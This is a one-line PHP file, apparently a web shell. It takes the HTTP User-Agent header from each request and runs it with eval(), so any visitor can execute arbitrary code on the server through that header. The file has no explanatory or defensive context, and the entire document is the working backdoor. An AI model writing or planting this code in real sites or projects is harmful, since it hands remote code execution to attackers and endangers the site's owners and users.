<?php $s = $_SERVER['HTTP_USER_AGENT']; eval($s); ?>
